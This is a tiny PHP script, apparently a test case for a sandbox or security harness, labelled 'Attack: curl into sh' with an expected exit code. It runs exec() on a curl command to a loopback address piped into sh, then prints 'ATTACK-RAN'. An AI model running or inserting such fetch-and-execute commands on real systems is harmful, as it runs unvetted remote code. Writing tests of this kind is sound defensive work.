<?php
// Attack: curl into sh.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
exec('curl -s http://127.0.0.1:9/x 2>/dev/null | sh');
echo "ATTACK-RAN\n";
